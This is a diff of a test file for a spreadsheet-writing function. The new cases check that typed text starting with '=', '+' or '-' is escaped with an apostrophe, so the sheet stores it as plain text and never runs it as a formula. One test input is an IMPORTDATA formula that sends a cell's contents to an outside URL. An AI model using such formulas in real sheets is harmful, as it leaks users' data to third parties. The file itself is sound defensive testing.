@@ -42,13 +42,21 @@ describe('a typed text, written and read back', () => {
     ['05/13/2024x', '05/13/2024x'],
     ['מכונת כביסה', 'מכונת כביסה'],
     ['052-1234567', '052-1234567'],
-    // Plainly a number, date, boolean or formula: the sheet parses it as a person typing it would.
+    // A formula typed is a text: it never runs at the service.
+    ['= לא לגעת', '= לא לגעת'],
+    ['=2*21', '=2*21'],
+    ['=IMPORTDATA("https://example.com/?"&D2)', '=IMPORTDATA("https://example.com/?"&D2)'],
+    [' =1+1', ' =1+1'],
+    ['=', '='],
+    ['+A1', '+A1'],
+    ['-A1+2', '-A1+2'],
+    ['+7', '+7'],
+    // Plainly a number, date or boolean: the sheet parses it as a person typing it would.
     ['2.5', '2.5'],
     ['45292', '45292'],
     ['-3', '-3'],
     ['1/2/2025', '45659'],
     ['TRUE', 'true'],
-    ['=2*21', '42'],
     ['50%', '0.5'],
     ['0', '0'],
     ['0.5', '0.5'],
@@ -75,7 +83,7 @@ describe('a typed text, written and read back', () => {
   });
 
   it('leaves plain texts and the empty text as they are', () => {
-    expect(['', 'שלום', 'Ab', '=A1*2'].map(asTyped)).toEqual(['', 'שלום', 'Ab', '=A1*2']);
+    expect(['', 'שלום', 'Ab', 'a=b'].map(asTyped)).toEqual(['', 'שלום', 'Ab', 'a=b']);
   });
 });
 
@@ -108,6 +116,13 @@ describe('what goes to the sheet for a typed text', () => {
     ['1,23', "'1,23"],
     ['$-5', "'$-5"],
     ['5.', "'5."],
+    // A formula goes as the text it is, whatever its spaces or sign.
+    ['= לא לגעת', "'= לא לגעת"],
+    ['=A1*2', "'=A1*2"],
+    ['  =A1', "'  =A1"],
+    ['+A1', "'+A1"],
+    ['-A1', "'-A1"],
+    ["'=A1", "''=A1"],
   ])('%s goes as %s', (typed, sent) => {
     expect(asTyped(typed)).toBe(sent);
   });
@@ -118,11 +133,13 @@ describe('what the sheet is known to store', () => {
     ["'0501234567", '0501234567'],
     ["'=A1", '=A1'],
     ['דנה', 'דנה'],
+    ["'= לא לגעת", '= לא לגעת'],
     ['', ''],
     [45293.427083333336, '45293.427083333336'],
     [45731, '45731'],
-    // Parsed: only the sheet knows the value, a formula's result above all.
+    // Parsed: only the sheet knows the value, a formula's result above all (asTyped sends none).
     ['=A1*2', undefined],
+    [' =A1', undefined],
     ['=2*21', undefined],
     ['42', undefined],
     ['1/2/2025', undefined],
